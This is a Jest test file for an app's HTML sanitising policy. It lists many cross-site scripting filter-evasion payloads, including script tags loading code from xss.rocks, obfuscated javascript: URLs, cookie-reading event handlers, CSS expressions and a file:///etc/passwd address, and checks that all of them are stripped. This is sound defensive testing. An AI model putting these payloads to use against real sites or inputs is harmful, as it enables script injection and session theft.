// The novel HTML policy against addresses and markup written to get past a filter. The service
// origin in tests is http://127.0.0.1:8080/.
import { TRenderEngine, type Node } from 'react-native-render-html';

import { htmlSafety, imageAddress, isOpenableLink, linkAddress } from '../htmlPolicy';

const OWN = 'http://127.0.0.1:8080/';

describe('addresses', () => {
  it.each([
    // Kept, in their parsed form.
    ['/uploads/a.png', `${OWN}uploads/a.png`],
    ['a.png', `${OWN}a.png`],
    ['http://127.0.0.1:8080/uploads/a.png', `${OWN}uploads/a.png`],
    ['HTTP://127.0.0.1:8080/x.png', `${OWN}x.png`],
    ['\u00a0/uploads/a.png\u2028', `${OWN}uploads/a.png`],
    // Another host, however it is written.
    ['https://tracker.example/p.png', null],
    ['http://tracker.example/p.png', null],
    ['//tracker.example/p.png', null],
    ['/\\tracker.example/p.png', null],
    ['\\\\tracker.example\\p.png', null],
    ['https://127.0.0.1:8080/x.png', null],
    ['http://127.0.0.1:8081/x.png', null],
    ['http://localhost:8080/x.png', null],
    // Credentials in the address.
    ['http://user@127.0.0.1:8080/x.png', null],
    ['http://user:pw@127.0.0.1:8080/x.png', null],
    // Not a picture address at all.
    ['javascript:alert(1)', null],
    ['data:image/png;base64,iVBORw0KGgo=', null],
    ['data:image/svg+xml,<svg onload=alert(1)>', null],
    ['file:///etc/passwd', null],
    ['', null],
    ['\u00a0\u2028\ufeff', null],
  ])('picture %j is kept as %j', (address, kept) => {
    expect(imageAddress(address)).toBe(kept);
  });

  it.each([
    ['https://example.org/a', 'https://example.org/a'],
    ['//example.org/a', null],
    ['/manga/1', `${OWN}manga/1`],
    ['http://127.0.0.1:8080/manga/1', `${OWN}manga/1`],
    // Plain http elsewhere would hand the reader to anyone on the way.
    ['http://example.org/a', null],
    ['http://a@b/', null],
    ['https://user:pw@example.org/', null],
    ['https://example.org@evil.example/', null],
    ['mailto:a@b.c', null],
    ['tel:+97699112233', null],
    ['ftp://example.org/', null],
  ])('link %j is kept as %j', (address, kept) => {
    expect(linkAddress(address)).toBe(kept);
  });

  // javascript: behind every character a reader may skip before a scheme, and every encoding
  // the HTML parser decodes before the policy sees the value.
  const scripted = [
    'javascript:alert(1)',
    ' JAVASCRIPT:alert(1)',
    'JaVaScRiPt:alert(1)',
    'java\tscript:alert(1)',
    'java\nscript:alert(1)',
    'java\rscript:alert(1)',
    'java\u0000script:alert(1)',
    '\u0001javascript:alert(1)',
    '\u000ejavascript:alert(1)',
    '\u00a0javascript:alert(1)',
    '\u1680javascript:alert(1)',
    '\u2000javascript:alert(1)',
    '\u2028javascript:alert(1)',
    '\u2029javascript:alert(1)',
    '\u202fjavascript:alert(1)',
    '\u3000javascript:alert(1)',
    '\ufeffjavascript:alert(1)',
    'java\u200bscript:alert(1)',
    'java\u200dscript:alert(1)',
    'java\u2060script:alert(1)',
    'java\u00adscript:alert(1)',
    'java\u180escript:alert(1)',
    '\u202ejavascript:alert(1)',
    'javascript\u00a0:alert(1)',
    'vbscript:msgbox(1)',
    'livescript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
    ' data:text/html,x',
  ];
  it.each(scripted)('%j is neither a picture nor a link, nor opened', (address) => {
    expect(imageAddress(address)).toBeNull();
    expect(linkAddress(address)).toBeNull();
    expect(isOpenableLink(address)).toBe(false);
  });

  it.each([
    ['https://example.org', true],
    ['http://127.0.0.1:8080/manga/1', true],
    ['http://example.org', false],
    ['javascript:alert(1)', false],
    ['mailto:a@b.c', false],
  ])('a tap on %j opens it: %s', (href, opens) => {
    expect(isOpenableLink(href)).toBe(opens);
  });
});

type Element = { name: string; attribs: Record<string, string> };

function elementsOf(html: string): Element[] {
  const document = new TRenderEngine({ domVisitors: htmlSafety.domVisitors }).parseDocument(html);
  const out: Element[] = [];
  const stack: Node[] = [document];
  while (stack.length) {
    const n = stack.pop() as unknown as { name?: string; attribs?: Record<string, string>; children?: Node[] };
    if (n.name) out.push({ name: n.name, attribs: n.attribs ?? {} });
    stack.push(...(n.children ?? []));
  }
  return out;
}

/** Everything in the cleaned tree that could run, load from elsewhere or cover the page. */
function whatSurvives(html: string): string[] {
  const left: string[] = [];
  const strip = (v: string) => v.replace(/[\p{White_Space}\p{Cc}\p{Cf}]/gu, '').toLowerCase();
  for (const { name, attribs } of elementsOf(html)) {
    if (
      /^(script|style|svg|math|iframe|frame|frameset|object|embed|applet|meta|link|base|form|input|button|xml|bgsound|layer|ilayer|t:set)$/i.test(
        name,
      )
    )
      left.push(`<${name}>`);
    for (const [attribute, value] of Object.entries(attribs)) {
      const v = strip(value);
      if (/^on/i.test(attribute)) left.push(`${name}[${attribute}]`);
      // An address is judged by what it parses to: a relative path that merely spells
      // "javascript:" is a path on the service.
      if (attribute === 'src' || attribute === 'href') {
        const url = new URL(value);
        const own = url.origin === new URL(OWN).origin;
        if (url.username || url.password || !(own || (attribute === 'href' && url.protocol === 'https:')))
          left.push(`${name}[${attribute}=${value}]`);
      } else if (/(java|vb|live)script:|data:|expression|url\(|@import|behavior|binding|\\/.test(v))
        left.push(`${name}[${attribute}=${value}]`);
      if (
        ![
          'href',
          'src',
          'alt',
          'width',
          'height',
          'style',
          'dir',
          'lang',
          'title',
          'start',
          'type',
          'value',
          'colspan',
          'rowspan',
        ].includes(attribute)
      )
        left.push(`${name}[${attribute}]`);
    }
  }
  return left;
}

// The filter-evasion forms of the OWASP cheat sheet, and the newer ones (SVG, MathML, mutation
// XSS, HTML5 event attributes, named character references).
const EVASIONS: [string, string][] = [
  ['script element', '<SCRIPT SRC=http://xss.rocks/xss.js></SCRIPT>'],
  ['script with a non-alphanumeric name', '<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT>'],
  ['script with a quoted ">"', '<SCRIPT a=">" SRC="httx://xss.rocks/xss.js"></SCRIPT>'],
  ['extra open brackets', '<<SCRIPT>alert("XSS");//\\<</SCRIPT>'],
  ['no closing script tag', '<SCRIPT SRC=http://xss.rocks/xss.js?< B >'],
  ['protocol-relative script', '<SCRIPT SRC=//xss.rocks/.j>'],
  ['title close then script', '</TITLE><SCRIPT>alert("XSS");</SCRIPT>'],
  ['malformed img then script', '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>'],
  ['img javascript: quoted', `<IMG SRC="javascript:alert('XSS');">`],
  ['img javascript: bare', `<IMG SRC=javascript:alert('XSS')>`],
  ['img javascript: mixed case', `<IMG SRC=JaVaScRiPt:alert('XSS')>`],
  ['img javascript: entities in the code', '<IMG SRC=javascript:alert(&quot;XSS&quot;)>'],
  ['img javascript: grave accents', '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>'],
  ['img fromCharCode', '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>'],
  [
    'img decimal references',
    '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  ],
  [
    'img long decimal references without semicolons',
    '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>',
  ],
  [
    'img hex references without semicolons',
    '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  ],
  ['embedded tab', `<IMG SRC="jav\tascript:alert('XSS');">`],
  ['embedded encoded tab', `<IMG SRC="jav&#x09;ascript:alert('XSS');">`],
  ['embedded encoded newline', `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`],
  ['embedded encoded carriage return', `<IMG SRC="jav&#x0D;ascript:alert('XSS');">`],
  ['null byte', '<IMG SRC=java\u0000script:alert("XSS")>'],
  ['spaces and meta characters before', `<IMG SRC=" &#14;  javascript:alert('XSS');">`],
  ['named character references', '<a href="javas&Tab;cript&colon;alert&lpar;1&rpar;">x</a>'],
  ['&NewLine; inside the scheme', '<a href="java&NewLine;script:alert(1)">x</a>'],
  ['no-break space before', '<a href="&nbsp;javascript:alert(1)">x</a>'],
  ['line separator before', '<a href="&#x2028;javascript:alert(1)">x</a>'],
  ['byte order mark before', '<a href="&#xFEFF;javascript:alert(1)">x</a>'],
  ['zero-width space inside', '<a href="java&#x200B;script:alert(1)">x</a>'],
  ['soft hyphen inside', '<a href="java&shy;script:alert(1)">x</a>'],
  ['colon as a reference', '<a href="javascript&#58;alert(1)">x</a>'],
  ['colon as a padded reference', '<a href="javascript&#0000058alert(1)">x</a>'],
  ['half-open img', '<IMG SRC="`<javascript:alert>`(\'XSS\')"'],
  ['img onmouseover', `<IMG SRC=# onmouseover="alert('xxs')">`],
  ['img with empty src and a handler', `<IMG SRC= onmouseover="alert('xxs')">`],
  ['img without src, with a handler', `<IMG onmouseover="alert('xxs')">`],
  ['img onerror', '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>'],
  ['img onerror in references', '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099">'],
  ['link onmouseover', '<a onmouseover="alert(document.cookie)">xxs link</a>'],
  ['odd characters before the handler', '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>'],
  ['body onload', `<BODY ONLOAD=alert('XSS')>`],
  ['body background', `<BODY BACKGROUND="javascript:alert('XSS')">`],
  ['input image', `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`],
  ['img dynsrc', `<IMG DYNSRC="javascript:alert('XSS')">`],
  ['img lowsrc', `<IMG LOWSRC="javascript:alert('XSS')">`],
  ['img vbscript', `<IMG SRC='vbscript:msgbox("XSS")'>`],
  ['bgsound', `<BGSOUND SRC="javascript:alert('XSS');">`],
  ['& JavaScript include', `<BR SIZE="&{alert('XSS')}">`],
  ['stylesheet link', `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`],
  ['style list-style-image', `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`],
  ['style @import', `<STYLE>@import'http://xss.rocks/xss.css';</STYLE>`],
  ['style -moz-binding', '<STYLE>BODY{-moz-binding:url("http://xss.rocks/xssmoz.xml#xss")}</STYLE>'],
  ['style broken-up javascript', `<STYLE>@im\\port'\\ja\\vasc\\ript:alert("XSS")';</STYLE>`],
  ['style attribute comment in expression', `<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">`],
  [
    'style attribute expression with escapes',
    `<A STYLE='no\\xss:noxss("*//*");xss:ex/*XSS*//*/*/pression(alert("XSS"))'>x</A>`,
  ],
  ['style element of script type', `<STYLE TYPE="text/javascript">alert('XSS');</STYLE>`],
  ['style class background', `<STYLE>.XSS{background-image:url("javascript:alert('XSS')");}</STYLE><A CLASS=XSS></A>`],
  ['unknown tag with expression', `<XSS STYLE="xss:expression(alert('XSS'))">x</XSS>`],
  ['behavior', '<XSS STYLE="behavior: url(xss.htc);">x</XSS>'],
  ['div background url', `<DIV STYLE="background-image: url(javascript:alert('XSS'))">x</DIV>`],
  [
    'div background url in CSS escapes',
    `<DIV STYLE="background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029'\\0029">x</DIV>`,
  ],
  [
    'div background url with a control reference',
    `<DIV STYLE="background-image: url(&#1;javascript:alert('XSS'))">x</DIV>`,
  ],
  ['div width expression', `<DIV STYLE="width: expression(alert('XSS'));">x</DIV>`],
  ['expression hidden in a kept property', '<p style="font-weight:expression(alert(1))">x</p>'],
  ['escaped expression in a kept property', '<p style="font-weight:\\65xpression(alert(1))">x</p>'],
  ['url() after a kept property', '<p style="font-weight:bold;background:url(javascript:alert(1))">x</p>'],
  ['meta refresh', `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`],
  [
    'meta refresh to data:',
    '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
  ],
  ['meta stylesheet link', '<META HTTP-EQUIV="Link" Content="<http://xss.rocks/xss.css>; REL=stylesheet">'],
  ['iframe javascript:', `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`],
  ['iframe event', '<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>'],
  ['iframe srcdoc', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>'],
  ['iframe with a double open bracket', '<iframe src=http://xss.rocks/scriptlet.html <'],
  ['frameset', `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`],
  ['table background', `<TABLE BACKGROUND="javascript:alert('XSS')">`],
  ['td background', `<TABLE><TD BACKGROUND="javascript:alert('XSS')">`],
  ['base href', `<BASE HREF="javascript:alert('XSS');//">`],
  ['object scriptlet', '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>'],
  ['object javascript:', '<object data="javascript:alert(1)">x</object>'],
  [
    'embed svg data:',
    '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
  ],
  ['xml data island', `<XML ID="xss"><I><B><IMG SRC="javas<!-- -->cript:alert('XSS')"></B></I></XML>`],
  [
    'time behaviour',
    '<HTML><BODY><?xml:namespace prefix="t" ns="urn:schemas-microsoft-com:time"><?import namespace="t" implementation="#default#time2"><t:set attributeName="innerHTML" to="XSS<SCRIPT DEFER>alert("XSS")</SCRIPT>"></BODY></HTML>',
  ],
  ['svg onload', `<svg/onload=alert('XSS')>`],
  ['svg script', '<svg><script>alert(1)</script></svg>'],
  ['svg xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['svg animate', '<svg><animate onbegin=alert(1) attributeName=x dur=1s>'],
  ['svg set to javascript:', '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>'],
  ['math href', '<math href="javascript:alert(1)">x</math>'],
  [
    'mutation through math and style',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  ],
  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['form action', '<form action="javascript:alert(1)"><input type=submit></form>'],
  ['button formaction', '<form><button formaction=javascript:alert(1)>x</button></form>'],
  ['details ontoggle', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
  ['video source onerror', '<video><source onerror="alert(1)"></video>'],
  ['audio onerror', '<audio src=x onerror=alert(1)>'],
  ['marquee onstart', '<marquee onstart=alert(1)>x</marquee>'],
  ['link to data:', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['link javascript: changing location', `<A HREF="javascript:document.location='http://www.google.com/'">XSS</A>`],
  ['link to a plain http address by IP', '<A HREF="http://66.102.7.147/">XSS</A>'],
  ['link to a percent-encoded host', '<A HREF="http://%77%77%77%2E%67%6F%6F%67%6C%65%2E%63%6F%6D">XSS</A>'],
  ['link to a dword host', '<A HREF="http://1113982867/">XSS</A>'],
  ['link with credentials', '<a href="http://user:pass@127.0.0.1:8080/">x</a>'],
  ['picture from a tracker', '<img src="https://tracker.example/p.png" alt="x">'],
  ['protocol-relative picture', '<img src="//tracker.example/p.png">'],
  ['picture behind backslashes', '<img src="/\\tracker.example/p.png">'],
  ['data: picture', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
  ['srcset', '<img src="/uploads/a.png" srcset="https://tracker.example/p.png 2x">'],
];

describe('filter-evasion markup', () => {
  it.each(EVASIONS)('%s: nothing that runs or reaches elsewhere is left in the tree', (_form, html) => {
    expect(whatSurvives(html)).toEqual([]);
  });

  it('leaves honest markup as it was written', () => {
    const html =
      '<p style="text-align:center;font-weight:bold">Бүлэг</p><a href="https://example.org/a">a</a><img src="/uploads/i.png" alt="зураг" width="300">';
    expect(elementsOf(html).filter((e) => e.name !== 'html' && e.name !== 'body')).toEqual(
      expect.arrayContaining([
        { name: 'p', attribs: { style: 'text-align:center;font-weight:bold' } },
        { name: 'a', attribs: { href: 'https://example.org/a' } },
        { name: 'img', attribs: { src: `${OWN}uploads/i.png`, alt: 'зураг', width: '300' } },
      ]),
    );
  });

  it('drops a picture from elsewhere with its box, and keeps the text around it', () => {
    const names = elementsOf('<p>а<img src="https://tracker.example/p.png" alt="мөрдөгч">б</p>').map((e) => e.name);
    expect(names).not.toContain('img');
    expect(names).toContain('p');
  });
});
